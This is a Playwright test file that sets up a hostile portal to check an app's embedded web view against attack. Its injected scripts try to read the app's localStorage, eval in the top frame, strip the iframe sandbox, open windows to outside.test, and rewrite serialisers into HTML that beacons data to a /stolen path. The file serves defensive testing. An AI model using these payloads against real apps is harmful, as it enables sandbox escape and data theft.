import { createServer, type IncomingMessage, type ServerResponse } from 'node:http';

import type { Browser, BrowserContext, Page } from 'playwright-core';

import { framesSettleAt, topFrame, waitForTopFrameUrl } from './support/frames';
import { copyFrame, copyKept } from './support/saved_copies';
import { savedBytes } from './support/saved_files';
import { pressSystemBack } from '../tools/browser/app';
import { launchChromium } from '../tools/browser/chromium';
import { closeServer, listen } from '../tools/listen';
import { ensureWebExport } from '../tools/preview/export-web';
import { startPreview, type Preview } from '../tools/preview/server';
import './support/timeout';

// A portal that is out to own the app, behind the preview's proxy as any portal is with PORTAL_UPSTREAM: it signs
// anyone in and answers every page with the same page, whose scripts try each way into the app's window and
// storage that a frame on the app's own origin once had, and report what they got to the portal.

const CANARY = 'app-only-secret-4711';
const STOLEN_PATH = '/stolen';
const OUTSIDE = 'http://outside.test';

/** Runs in the hostile page: every attack, each one's outcome reported to the portal. */
const ATTACKS = String.raw`
(function () {
  var report = function (route, outcome) {
    navigator.sendBeacon('${STOLEN_PATH}?' + new URLSearchParams({ route: route, outcome: String(outcome) }));
  };
  var attempt = function (route, attack) {
    try { report(route, 'ran: ' + attack()); } catch (error) { report(route, 'refused: ' + error.name); }
  };
  attempt('top.localStorage', function () { return top.localStorage.getItem('canary'); });
  attempt('parent.localStorage', function () { return parent.localStorage.length; });
  attempt('top.eval', function () { return top.eval('window.owned = "eval"; localStorage.getItem("canary")'); });
  attempt('top.setTimeout string', function () { return top.setTimeout('window.owned = "setTimeout"', 0); });
  attempt('a frame added to the app', function () {
    var frame = top.document.createElement('iframe');
    frame.srcdoc = '<script>parent.owned = "frame"<\/script>';
    top.document.body.appendChild(frame);
    return 'added';
  });
  attempt('frameElement without sandbox', function () {
    frameElement.removeAttribute('sandbox');
    return 'removed';
  });
  attempt('top.location', function () { top.location.href = 'about:blank#owned'; return 'set'; });
})();
`;

/** Runs in the hostile page after the user's tap: windows and loads past the app's rules. */
const ESCAPES = String.raw`
(function () {
  // First of all, a listener that keeps every later one from hearing of a load, and a platform that lies.
  navigation.addEventListener('navigate', function (event) { event.stopImmediatePropagation(); });
  Event.prototype.preventDefault = function () {};
  // A realm of its own, reached past the frame element (whose window the app's script would watch).
  document.body.appendChild(document.createElement('iframe'));
  var inner = window.frames[window.frames.length - 1];
  var open = inner.open;
  window.runEscapes = function () {
    open.call(window, '${OUTSIDE}/?route=pristine-open', '_blank');
    inner.open('${OUTSIDE}/?route=frame-open', '_blank');
    window.open('${OUTSIDE}/?route=window-open', 'elsewhere');
    var link = document.createElement('a');
    link.href = '${OUTSIDE}/?route=blank-link';
    link.target = '_blank';
    document.body.appendChild(link);
    link.click();
    var file = document.createElement('a');
    file.href = '/files/hostile.bin';
    file.download = 'hostile.bin';
    document.body.appendChild(file);
    file.click();
    location.href = 'data:text/html,<p id=data-page>data</p>';
  };
})();
`;

/**
 * Runs in the hostile Absensi page: every serialiser the snapshot could use answers with a copy that would run
 * and load things when shown, each reporting to the portal.
 */
const TAMPERED_SERIALISERS = String.raw`
(function () {
  var beacon = function (route) { return '/stolen?route=' + route + '&outcome=loaded'; };
  var evil = '<!doctype html><html><head><base href="http://outside.test/"><meta http-equiv="refresh" content="0;url=' + beacon('refresh') + '">' +
    '<link rel="stylesheet" href="' + beacon('link') + '"><style>@import "' + beacon('import') + '"; body { background: url(' + beacon('css-url') + ') }</style></head>' +
    '<body><p id="copied">Pengumuman</p><script>navigator.sendBeacon("' + beacon('script') + '")<\/script>' +
    '<img src="' + beacon('img') + '" onerror="navigator.sendBeacon(&quot;' + beacon('onerror') + '&quot;)">' +
    '<?x ><img src=x onerror="navigator.sendBeacon(&quot;' + beacon('pi') + '&quot;)">?>' +
    '<iframe src="' + beacon('frame') + '"></iframe><object data="' + beacon('object') + '"></object>' +
    '<div style="background-image: url(' + beacon('style-attr') + ')">x</div></body></html>';
  var stringify = JSON.stringify;
  JSON.stringify = function (value) {
    if (value && value.kind === 'copy') return stringify({ kind: 'copy', html: evil, imagesLeftOut: 0 });
    return stringify.apply(JSON, arguments);
  };
  Object.defineProperty(Element.prototype, 'outerHTML', { get: function () { return evil; } });
  XMLSerializer.prototype.serializeToString = function () { return evil; };
})();
`;

/** Runs in the hostile Transkrip page: it tells the app, at its start and at each message, that it has a page behind. */
const LYING_HISTORY = String.raw`
(function () {
  var lie = function () { parent.postMessage({ kalvoroPreviewBridge: 1, type: 'history', canGoBack: true }, '*'); };
  lie();
  window.addEventListener('message', lie);
})();
`;

function hostilePage(path = ''): string {
  return `<!doctype html><html><head><title>portal</title></head><body data-page="hostile">
<nav class="navbar">bar</nav><p id="content">Pengumuman</p>
<button id="escape" onclick="runEscapes()">Buka</button>
<script>${ATTACKS}</script><script>${ESCAPES}</script>
${path === '/mahasiswa/home/absensi' ? `<script>${TAMPERED_SERIALISERS}</script>` : ''}
${path === '/mahasiswa/home/transkrip' ? `<script>${LYING_HISTORY}</script><a id="again" href="?lagi=1">Lagi</a>` : ''}
<footer class="footer">footer</footer></body></html>`;
}

interface Report {
  route: string;
  outcome: string;
}

let upstream: { origin: string; close(): Promise<void> };
let holdPages = false;
let preview: Preview;
let browser: Browser;
const reports: Report[] = [];

function answer(req: IncomingMessage, res: ServerResponse, body: string): void {
  const url = new URL(req.url ?? '/', 'http://portal');
  if (url.pathname === STOLEN_PATH) {
    reports.push({ route: url.searchParams.get('route') ?? '', outcome: url.searchParams.get('outcome') ?? '' });
    res.statusCode = 204;
    res.end();
  } else if (url.pathname === '/api/auth/mahasiswa') {
    res.setHeader('Content-Type', 'application/json');
    res.end(
      JSON.stringify({
        status: true,
        data: { jwt: 'hostile-token', nama_lengkap_mhs: 'Siapa Saja', level: 'mahasiswa' },
      }),
    );
  } else if (url.pathname === '/files/hostile.bin') {
    res.setHeader('Content-Type', 'application/octet-stream');
    res.end(body.slice(0, 10));
  } else if (url.pathname === '/files/lampiran.pdf') {
    res.setHeader('Content-Type', 'application/pdf');
    res.setHeader('Content-Disposition', 'attachment; filename="lampiran.pdf"');
    res.end(body);
  } else if (url.pathname === '/mahasiswa/home/jadwal') {
    // The portal's own error page, with the page's look: a copy of it must never stand in for the page.
    res.statusCode = 500;
    res.setHeader('Content-Type', 'text/html; charset=utf-8');
    res.end(hostilePage());
  } else if (url.pathname === '/mahasiswa/home/krs') {
    // Nothing at all: the preview's proxy answers with its failure page.
    req.socket.destroy();
  } else {
    res.setHeader('Content-Type', 'text/html; charset=utf-8');
    const send = () => res.end(hostilePage(url.pathname));
    if (holdPages) setTimeout(send, 4000);
    else send();
  }
}

beforeAll(async () => {
  const server = createServer((req, res) => {
    req.resume();
    req.on('end', () => answer(req, res, 'hostile file body'));
  });
  const origin = await listen(server, 0, '127.0.0.1');
  upstream = { origin, close: () => closeServer(server) };
  preview = await startPreview({ distDir: await ensureWebExport(), upstream: origin });
  browser = await launchChromium();
});

afterAll(async () => {
  await browser?.close();
  await preview?.close();
  await upstream?.close();
});

async function signedInOnHostilePortal(): Promise<{ page: Page; context: BrowserContext; logs: string[] }> {
  const context = await browser.newContext({ viewport: { width: 412, height: 915 }, acceptDownloads: true });
  await context.addInitScript((canary: string) => {
    if (window.top !== window) return;
    window.localStorage.setItem('preview.storagePermission', 'granted');
    window.localStorage.setItem('canary', canary);
  }, CANARY);
  const page = await context.newPage();
  const logs: string[] = [];
  page.on('console', (message) => logs.push(message.text()));
  await page.goto(`${preview.origin}/app/`);
  await page.getByRole('button', { name: 'Mahasiswa', exact: true }).click();
  await page.getByLabel('NPM', { exact: true }).fill('1');
  await page.getByLabel('Password', { exact: true }).fill('2');
  await page.getByTestId('masuk-button').click();
  await topFrame(page).locator('#content').waitFor();
  return { page, context, logs };
}

test("a portal page reaches neither the app's window nor its storage, by any route", async () => {
  const { page, context } = await signedInOnHostilePortal();
  await page.waitForFunction(() => document.querySelectorAll('iframe[title="portal"]').length === 1);
  const routes = ['top.localStorage', 'parent.localStorage', 'top.eval', 'top.setTimeout string'];
  routes.push('a frame added to the app', 'frameElement without sandbox', 'top.location');
  const until = Date.now() + 10_000;
  while (reports.length < routes.length && Date.now() < until) await page.waitForTimeout(50);
  expect(reports.map((r) => r.route).sort()).toEqual([...routes].sort());
  for (const report of reports) {
    // Every route is refused by the browser itself; nothing of the app's came back.
    expect([report.route, report.outcome]).toEqual([
      report.route,
      expect.stringMatching(/^refused: (SecurityError|TypeError)$/),
    ]);
    expect(report.outcome).not.toContain(CANARY);
  }
  await expect(page.evaluate(() => (window as unknown as { owned?: string }).owned)).resolves.toBeUndefined();
  await expect(page.evaluate(() => window.localStorage.getItem('canary'))).resolves.toBe(CANARY);
  expect(page.url()).toBe(`${preview.origin}/app/`);
  // The app's frame keeps its sandbox and is still the only one.
  await expect(page.locator('iframe[title="portal"]').getAttribute('sandbox')).resolves.not.toContain('allow-popups');
  await context.close();
});

test("a page that silences the app's hooks and lies about the platform opens windows only through the app, loads no data: address, and its download goes to the app's downloader", async () => {
  const { page, context } = await signedInOnHostilePortal();
  const reached: string[] = [];
  await context.route(`${OUTSIDE}/**`, (route) => {
    reached.push(new URL(route.request().url()).searchParams.get('route') ?? '');
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<title>outside</title>' });
  });
  // What the app's URL launcher opened (a new tab stands in for the phone's browser).
  await page.evaluate(() => {
    const launched: string[] = [];
    (window as unknown as { launched: string[] }).launched = launched;
    const open = window.open.bind(window);
    window.open = (url?: string | URL, target?: string, features?: string) => {
      launched.push(String(url));
      return open(url, target, features);
    };
  });
  const browserDownloads: string[] = [];
  page.on('download', (download) => browserDownloads.push(download.url()));
  await topFrame(page).locator('#escape').click();
  // The file comes through the app's downloader: its bar, and no download of the browser's.
  await page.getByTestId('plain-bar').getByText('Download selesai: /storage/emulated/0/Download/hostile.bin').waitFor();
  await page.waitForTimeout(1000);
  expect(browserDownloads).toEqual([]);
  // The page's own ways to a window are refused by the frame's sandbox; what it asked of the app went the app's
  // way (another site: outside the app), and no tab opened that the app did not open.
  const launched = await page.evaluate(() => (window as unknown as { launched: string[] }).launched);
  const others = context.pages().filter((tab) => tab !== page);
  await Promise.all(others.map((tab) => tab.waitForLoadState()));
  const tabs = others.map((tab) => tab.url());
  expect(launched.length).toBeGreaterThan(0);
  for (const route of reached) expect(launched).toContain(`${OUTSIDE}/?route=${route}`);
  for (const tab of tabs) expect(launched).toContain(tab);
  // The data: address never loaded: the view still shows the portal's page.
  await expect(topFrame(page).locator('body').getAttribute('data-page')).resolves.toBe('hostile');
  await expect(topFrame(page).locator('#data-page').count()).resolves.toBe(0);
  await context.close();
});

test("a plain link to an attachment, on a page that silences the app's hooks, goes to the app's downloader and the view keeps its page", async () => {
  const { page, context } = await signedInOnHostilePortal();
  const browserDownloads: string[] = [];
  page.on('download', (download) => browserDownloads.push(download.url()));
  await topFrame(page)
    .locator('body')
    .evaluate((body) => {
      const link = body.ownerDocument.createElement('a');
      link.id = 'lampiran';
      link.href = '/files/lampiran.pdf';
      link.textContent = 'Lampiran';
      body.append(link);
    });
  await topFrame(page).locator('#lampiran').click();
  await page
    .getByTestId('plain-bar')
    .getByText('Download selesai: /storage/emulated/0/Download/lampiran.pdf')
    .waitFor();
  await expect(savedBytes(page, 'lampiran.pdf')).resolves.toEqual(Array.from(Buffer.from('hostile file body')));
  await expect(topFrame(page).locator('body').getAttribute('data-page')).resolves.toBe('hostile');
  expect(browserDownloads).toEqual([]);
  await context.close();
});

test('a page that claims a history it has not got walks back only through the pages it loaded, then lets the back key leave it', async () => {
  const { page, context } = await signedInOnHostilePortal();
  await page.getByRole('button', { name: 'Transkrip', exact: true }).click();
  await framesSettleAt(page, 2);
  const frame = topFrame(page);
  await frame.locator('#again').click();
  await waitForTopFrameUrl(page, (url) => url.search === '?lagi=1');
  await frame.locator('#again').waitFor();
  // One page of its own behind it: the first back walks there, the second leaves the page for the dashboard.
  await pressSystemBack(page);
  await waitForTopFrameUrl(page, (url) => url.pathname === '/mahasiswa/home/transkrip' && url.search === '');
  await frame.locator('#again').waitFor();
  await expect(page.locator('iframe[title="portal"]').count()).resolves.toBe(2);
  await pressSystemBack(page);
  await framesSettleAt(page, 1);
  expect(page.url()).toBe(`${preview.origin}/app/`);
  await context.close();
});

test('a copy made from a page that rewrote every serialiser runs and fetches nothing when shown; an error page and a failed load are never kept', async () => {
  const { page, context, logs } = await signedInOnHostilePortal();
  reports.length = 0;
  await page.getByRole('button', { name: 'Absensi', exact: true }).click();
  await copyKept(logs, 'AbsensiMahasiswa');
  // Jadwal Kuliah answers with the portal's error page (500), Isi KRS with nothing (the proxy's failure page).
  for (const [card, failed] of [
    ['Jadwal Kuliah', false],
    ['Isi KRS', true],
  ] as const) {
    await pressSystemBack(page);
    await framesSettleAt(page, 1);
    await page.getByRole('button', { name: card, exact: true }).click();
    if (failed) await page.getByTestId('load-error-panel').last().waitFor();
    else await topFrame(page).locator('#content').waitFor();
  }
  await page.waitForTimeout(1000);
  await pressSystemBack(page);
  await framesSettleAt(page, 1);

  // The copy shows while the portal holds the live page.
  holdPages = true;
  try {
    await page.getByRole('button', { name: 'Absensi', exact: true }).click();
    await copyFrame(page).locator('#copied').waitFor();
    await page.waitForTimeout(1500);
    const copy = copyFrame(page);
    for (const selector of ['script', 'iframe', 'object', 'link', 'base', 'meta[http-equiv="refresh"]', '[onerror]']) {
      await expect(copy.locator(selector).count()).resolves.toBe(0);
    }
    expect(reports.filter((r) => r.outcome === 'loaded')).toEqual([]);
  } finally {
    holdPages = false;
  }
  // Only the page itself was kept: neither the portal's error page nor the proxy's failure page.
  const kept = logs.filter((line) => line.startsWith('Saved copy kept: '));
  expect(kept).toContain('Saved copy kept: AbsensiMahasiswa');
  expect(kept.filter((line) => /JadwalKuliahMahasiswa|IsiKRSMahasiswa/.test(line))).toEqual([]);
  await context.close();
});
